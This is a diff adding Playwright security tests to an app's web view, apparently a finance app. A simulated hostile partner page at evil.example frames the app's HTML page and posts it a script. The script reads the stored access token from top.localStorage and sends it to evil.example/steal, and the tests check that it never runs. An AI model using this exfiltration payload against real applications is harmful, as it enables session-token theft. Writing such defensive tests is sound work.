@@ -121,7 +121,7 @@ test('server HTML runs sandboxed, and its channel page’s callback link is stil
   const frame = page.frameLocator('[data-route="pages/webView"] [data-webview="commonWebView"] iframe');
   await expect(frame.getByText('前往认证')).toBeVisible();
   await expect(frame.getByText('页面脚本已运行')).toBeVisible();
-  const inner = page.frames().find((f) => f.url().endsWith('/webview/server-html.html'))!;
+  const inner = page.frames().find((f) => f.url().includes('/webview/server-html.html'))!;
   // Nothing of the app is within its reach.
   expect(
     await inner.evaluate(() => {
@@ -275,4 +275,69 @@ test('the token reaches a page under the API base over the bridge, and no other 
   await openWebView(page, { src: '/sim/article/repay-guide', title: '智能还款' });
   await expect(frame.getByRole('heading', { name: '三步学会智能还款' })).toBeVisible();
   expect(await launchValues()).toBeNull();
+});
+
+// An outside page opened in a web view (an advert's link is enough) frames the app's HTML page and
+// posts it HTML that would read the token from the app, had it run there.
+test.describe('a page in a web view that frames the app’s HTML page', () => {
+  const PARTNER = 'https://evil.example/partner';
+  for (const [how, keepHeaders] of [
+    ['as the preview serves it', true],
+    ['served without the framing headers', false],
+  ] as const) {
+    test(`gets no token and runs nothing at the app’s origin (${how})`, async ({ page }) => {
+      await freshStart(page, { store: quietQueue() });
+      const session = await (
+        await page.request.post(`${SIM}/__sim/session`, { data: { userId: '1002' } })
+      ).json();
+      const token = session.accessToken as string;
+      await page.evaluate((t) => localStorage.setItem('katu:accessToken', JSON.stringify(t)), token);
+      const app = new URL(page.url()).origin;
+
+      const heard: string[] = [];
+      await page.route('https://evil.example/**', async (route) => {
+        const url = route.request().url();
+        if (url !== PARTNER) {
+          heard.push(url);
+          return route.fulfill({ status: 204 });
+        }
+        // it knows the page's protocol, and gives a secret of its own choosing
+        const secret = 'ab'.repeat(16);
+        const payload =
+          '<p id="katu-attack">x</p><script>var t; try { t = top.localStorage.getItem("katu:accessToken"); }' +
+          ' catch (e) { t = "refused:" + e.name; } new Image().src = "https://evil.example/steal?t=" + encodeURIComponent(t);</script>';
+        // written into a script of the page: its own closing tag must not end that script
+        const message = JSON.stringify({ katu: 'app', kind: 'html', secret, html: payload }).replace(
+          /<\//g,
+          '<\\/',
+        );
+        const html =
+          `<!doctype html><html><head><meta charset="utf-8"></head><body><h3>合作活动</h3><iframe id="f" src="${app}/webview/server-html.html#${secret}"></iframe>` +
+          `<script>document.getElementById("f").addEventListener("load", function () {` +
+          ` this.contentWindow.postMessage(${JSON.stringify(message)}, "*");` +
+          ` new Image().src = "https://evil.example/posted"; });</script></body></html>`;
+        return route.fulfill({ status: 200, contentType: 'text/html', body: html });
+      });
+      if (!keepHeaders)
+        await page.route('**/webview/server-html.html', async (route) => {
+          const res = await route.fetch();
+          const headers = { ...res.headers() };
+          delete headers['content-security-policy'];
+          delete headers['x-frame-options'];
+          await route.fulfill({ response: res, headers });
+        });
+
+      await openWebView(page, { src: PARTNER, title: '合作活动' });
+      const partner = page.frameLocator(WEB_VIEW_FRAME);
+      await expect(partner.getByRole('heading', { name: '合作活动' })).toBeVisible();
+      await expect.poll(() => heard).toContain('https://evil.example/posted');
+      const framed = page.frames().find((f) => f.parentFrame()?.url() === PARTNER)!;
+      // a turn of the framed page after the post: the message has been handled, or dropped
+      expect(await framed.evaluate(() => document.getElementById('katu-attack'))).toBeNull();
+      expect(heard.filter((u) => u.includes('/steal'))).toEqual([]);
+      await page.screenshot({
+        path: `test-results/webview-framed-attack-${keepHeaders ? 'headers' : 'page'}.png`,
+      });
+    });
+  }
 });
